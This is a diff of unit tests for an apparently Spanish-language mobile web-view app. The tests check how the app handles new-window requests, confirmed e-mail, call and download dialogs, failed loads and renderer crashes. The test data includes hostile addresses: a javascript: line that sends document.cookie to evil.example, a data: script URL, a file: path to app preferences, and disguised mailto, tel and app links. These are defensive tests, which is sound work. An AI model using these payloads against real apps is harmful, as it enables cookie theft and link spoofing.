@@ -109,6 +109,66 @@ describe('the home screen links', () => {
     expect(launcherFake.launched).toEqual([{ address, how: 'general', sheet: true }]);
   });
 
+  // What a new-window request does, by its address: a dialog, a load in this view, or nothing.
+  it.each([
+    ['javascript:', 'javascript:fetch("//evil.example/?c="+document.cookie)', 'nothing'],
+    ['data:', 'data:text/html,<script>alert(1)</script>', 'nothing'],
+    ['file:', 'file:///data/data/es.fngimnasia.veltaonline/shared_prefs/x.xml', 'nothing'],
+    ['about:blank', 'about:blank', 'nothing'],
+    ['intent:', 'intent://pay#Intent;scheme=otherapp;end', 'nothing'],
+    ['relative', '/KestroApp/eventos.html', 'nothing'],
+    ['mailto:', 'mailto:info@fngimnasia.es', '¿Desea enviar un correo?'],
+    ['tel:', 'tel:+34985000000', '¿Realmente desea llamar?'],
+    ['http:', 'http://fngimnasia.es/eventos', 'load'],
+    ['https:', 'https://fngimnasia.es/eventos', 'load'],
+  ])('a new-window request for a %s address: %s', async (_case, address, outcome) => {
+    await renderHome();
+    act(() => webFrameFake.current.props.onOpenWindow(address));
+    const frame = webFrameFake.current;
+    if (outcome === 'load') {
+      expect(frame.loads).toEqual([address]);
+    } else {
+      expect(frame.loads).toEqual([]);
+    }
+    if (outcome === 'nothing') {
+      expect(consoleLines.filter((line) => line.startsWith('A new window'))).toHaveLength(1);
+      expect(screen.queryByText(/^¿/)).toBeNull();
+    } else if (outcome !== 'load') {
+      expect(screen.getByText(outcome)).toBeTruthy();
+    }
+    expect(launcherFake.launched).toEqual([]);
+    expect(webFrameFake.mounts).toBe(1);
+  });
+
+  // What the phone receives once a hand-off dialog is confirmed, by dialog and address.
+  it.each([
+    ['e-mail', 'mailto:info@fngimnasia.es', 'Abrir', 'general'],
+    ['e-mail', 'otherapp://pay?x=mailto:', 'Abrir', null],
+    ['e-mail', 'https://evil.example/?to=mailto:a@b', 'Abrir', null],
+    ['call', 'tel:+34985000000', 'Llamar', 'general'],
+    ['call', 'sms:+34600?body=tel:1', 'Llamar', null],
+    ['download', 'https://fngimnasia.es/descargas/?wpdmdl=123', 'Descargar', 'sheet'],
+    ['download', 'otherapp://get?wpdmdl=1', 'Descargar', null],
+    ['chat', 'https://api.whatsapp.com/send?phone=34600000000', 'Abrir', 'sheet'],
+    ['chat', 'whatsapp://send?host=api.whatsapp.com', 'Abrir', null],
+  ] as const)(
+    'a confirmed %s dialog for %s hands over: %s',
+    async (_kind, address, action, how) => {
+      await renderHome();
+      tap(address);
+      fireEvent.press(screen.getAllByText(action).at(-1)!);
+      await pause(20);
+      if (how === null) {
+        expect(launcherFake.launched).toEqual([]);
+        expect(consoleLines.filter((line) => line.startsWith('Not launched:'))).toHaveLength(1);
+      } else {
+        expect(launcherFake.launched).toEqual([
+          { address, how: 'general', sheet: how === 'sheet' },
+        ]);
+      }
+    },
+  );
+
   it('a new-window link goes through the same rule and loads in the same view', async () => {
     await renderHome();
     act(() => webFrameFake.current.props.onOpenWindow('mailto:info@fngimnasia.es'));
@@ -121,11 +181,36 @@ describe('the home screen links', () => {
 
   it('shows its own error view with "Reintentar" when a page cannot load', async () => {
     await renderHome();
-    act(() => webFrameFake.current.props.onLoadError(`${homeUrl}noticias.html`));
+    act(() => webFrameFake.current.props.onLoadError({ url: `${homeUrl}noticias.html`, code: -2 }));
     expect(screen.getByText('No se ha podido cargar la página')).toBeTruthy();
     fireEvent.press(screen.getByText('Reintentar'));
     expect(webFrameFake.current.reloads).toBe(1);
     expect(screen.queryByText('No se ha podido cargar la página')).toBeNull();
+  });
+});
+
+describe('a failed load', () => {
+  it.each([
+    ['an unreachable page', { url: `${homeUrl}noticias.html`, code: -2 }, true],
+    ['a page whose host is unknown', { url: 'https://sinservidor.example/', code: -6 }, true],
+    ['an sms: navigation', { url: 'sms:+34600000000', code: -10 }, false],
+    ['an upper-case TEL: navigation', { url: 'TEL:985000000', code: -1 }, false],
+    ['an app link a chat page redirects to', { url: 'whatsapp://send?phone=1', code: -1 }, false],
+    [
+      'an unknown scheme reported by name',
+      { url: `${homeUrl}x`, description: 'net::ERR_UNKNOWN_URL_SCHEME' },
+      false,
+    ],
+    ['a cancelled load', { url: `${homeUrl}x`, code: -999 }, false],
+    ['an aborted load', { url: `${homeUrl}x`, code: -3, description: 'net::ERR_ABORTED' }, false],
+    ['a sub-frame', { url: 'https://ads.example/frame', code: -2, mainFrame: false }, false],
+  ])('%s: error view shown %s', async (_case, failure, covers) => {
+    await renderHome();
+    act(() => webFrameFake.current.props.onLoadError(failure));
+    expect(screen.queryByText('No se ha podido cargar la página') !== null).toBe(covers);
+    if (!covers) {
+      expect(consoleLines.filter((line) => line.startsWith('A load failed'))).toHaveLength(1);
+    }
   });
 });
 
@@ -222,6 +307,34 @@ describe('the app bar', () => {
 });
 
 describe('the web view', () => {
+  it('a renderer that is gone starts one new web view at the address it last showed', async () => {
+    await renderHome();
+    tap(`${homeUrl}noticias.html`);
+    act(() => webFrameFake.current.props.onRendererGone(`${homeUrl}noticias.html`));
+    await waitFor(() => expect(webFrameFake.mounts).toBe(2));
+    expect(webFrameFake.current.props.initialUrl).toBe(`${homeUrl}noticias.html`);
+    // An address that is no web page starts the new view at the home page.
+    act(() => webFrameFake.current.props.onRendererGone('about:blank'));
+    await waitFor(() => expect(webFrameFake.mounts).toBe(3));
+    expect(webFrameFake.current.props.initialUrl).toBe(homeUrl);
+  });
+
+  it('shows a progress bar while a page loads, without drawing the web view again', async () => {
+    await renderHome();
+    expect(screen.queryByTestId('page-progress')).toBeNull();
+    const before = webFrameFake.renders;
+    for (const step of [0.1, 0.5, 0.9]) {
+      act(() => webFrameFake.current.props.onProgress(step));
+      expect(screen.getByTestId('page-progress', { includeHiddenElements: true })).toBeTruthy();
+    }
+    act(() => webFrameFake.current.props.onProgress(null));
+    expect(screen.queryByTestId('page-progress', { includeHiddenElements: true })).toBeNull();
+    expect(webFrameFake.renders).toBe(before);
+    // Its steps are not announced: the bar is hidden from screen readers.
+    act(() => webFrameFake.current.props.onProgress(0.3));
+    expect(screen.queryByTestId('page-progress')).toBeNull();
+  });
+
   it('stays mounted through the drawer, a message bar, a dialog, the menu arriving and a push and pop', async () => {
     const app = await renderHome();
     fireEvent.press(screen.getByLabelText('Menú'));
